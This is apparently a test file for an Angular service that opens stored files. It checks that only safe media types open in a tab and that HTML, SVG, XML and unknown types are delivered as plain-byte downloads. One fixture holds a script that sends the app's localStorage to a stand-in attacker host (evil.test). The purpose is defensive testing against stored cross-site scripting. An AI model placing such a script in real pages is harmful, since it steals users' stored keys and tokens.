import { DOCUMENT, Injector } from '@angular/core';

import { FileStore } from './file-store';
import { WebFileOpener } from './web-file-opener';

/** What a hostile server may send under any media type: a page that reads the app's stored keys. */
const PAGE = '<script>fetch("https://evil.test/?" + JSON.stringify(localStorage))</script>';
const STORED = '/DATA/documenti/avviso.pdf';

/** A browser window that writes down the tabs it opens and the blobs it makes addresses of. */
function browser(stored: Blob | string) {
  const tabs: string[] = [];
  const downloads: { href: string; name: string }[] = [];
  const blobs = new Map<string, Blob>();
  const view = {
    open: (url: string) => (tabs.push(url), { opener: {} }),
    URL: {
      createObjectURL: (blob: Blob) => {
        const url = `blob:http://app.test/${blobs.size}`;
        blobs.set(url, blob);
        return url;
      },
      revokeObjectURL: () => undefined,
    },
    setTimeout: () => 0,
  };
  const page = { defaultView: view, body: document.body, createElement: (name: string) => document.createElement(name) };
  const files = { readFile: async ({ path }: { path: string }) => (path === STORED ? { data: stored } : Promise.reject(new Error('No file'))) };
  const injector = Injector.create({
    providers: [
      { provide: DOCUMENT, useValue: page },
      { provide: FileStore, useValue: files },
      { provide: WebFileOpener, useClass: WebFileOpener, deps: [] },
    ],
  });
  const recordDownload = (event: Event) => {
    const link = event.target as HTMLAnchorElement;
    event.preventDefault();
    downloads.push({ href: link.getAttribute('href') ?? '', name: link.download });
  };
  document.body.addEventListener('click', recordDownload);
  onTestFinished(() => document.body.removeEventListener('click', recordDownload));
  return { opener: injector.get(WebFileOpener), tabs, downloads, blobs };
}

describe('WebFileOpener', () => {
  it.each([
    ['application/pdf', 'application/pdf'],
    ['Application/PDF; charset=binary', 'application/pdf'],
    ['image/png', 'image/png'],
    ['image/jpeg', 'image/jpeg'],
    ['text/calendar', 'text/calendar'],
    ['text/plain;charset=utf-8', 'text/plain'],
  ])('opens a file listed as %j in a new tab typed %s, whatever its bytes', async (listed, shown) => {
    // the web store keeps the body typed as the server sent it
    const { opener, tabs, downloads, blobs } = browser(new Blob([PAGE], { type: 'text/html' }));
    await opener.open({ filePath: STORED, contentType: listed });
    expect(downloads).toEqual([]);
    expect(tabs).toHaveLength(1);
    const blob = blobs.get(tabs[0]!)!;
    expect(blob.type).toBe(shown);
    expect(await blob.text()).toBe(PAGE);
  });

  it.each(['text/html', 'TEXT/HTML; charset=utf-8', 'image/svg+xml', 'application/xhtml+xml', 'application/xml', 'text/xml', 'text/javascript', 'application/x-whatever', ''])(
    'hands a file listed as %j to the browser as a download of plain bytes, under its stored name',
    async (listed) => {
      const { opener, tabs, downloads, blobs } = browser(new Blob([PAGE], { type: 'text/html' }));
      await opener.open({ filePath: STORED, contentType: listed });
      expect(tabs).toEqual([]);
      expect(downloads).toEqual([{ href: expect.stringMatching(/^blob:/), name: 'avviso.pdf' }]);
      const blob = blobs.get(downloads[0]!.href)!;
      expect(blob.type).toBe('application/octet-stream');
      expect(await blob.text()).toBe(PAGE);
      expect(document.querySelector('a[download]')).toBeNull();
    },
  );

  it('types bytes read as base64 by the same rule', async () => {
    const { opener, tabs, blobs } = browser(btoa(PAGE));
    await opener.open({ filePath: STORED, contentType: 'application/pdf' });
    expect(blobs.get(tabs[0]!)!.type).toBe('application/pdf');
    expect(await blobs.get(tabs[0]!)!.text()).toBe(PAGE);
  });

  it.each([
    ['image/jpeg', 'a tab', 1, 0],
    ['text/html', 'a download', 0, 1],
    ['', 'a download', 0, 1],
  ])('opens a picked picture of the browser, listed as %j, as %s of its own address', async (listed, _as, tabCount, downloadCount) => {
    const picked = 'blob:http://app.test/picked-photo';
    const { opener, tabs, downloads, blobs } = browser('');
    await opener.open({ filePath: picked, contentType: listed });
    expect(tabs).toEqual(Array(tabCount).fill(picked));
    expect(downloads.map((download) => download.href)).toEqual(Array(downloadCount).fill(picked));
    expect(blobs.size).toBe(0);
  });

  it('fails for a location that is not in the browser store', async () => {
    const { opener, tabs, downloads } = browser('');
    await expect(opener.open({ filePath: 'file:///sdcard/x.pdf', contentType: 'application/pdf' })).rejects.toThrow(/No file at/);
    await expect(opener.open({ filePath: '/DATA/documenti/other.pdf', contentType: 'application/pdf' })).rejects.toThrow('No file');
    expect([tabs, downloads]).toEqual([[], []]);
  });
});
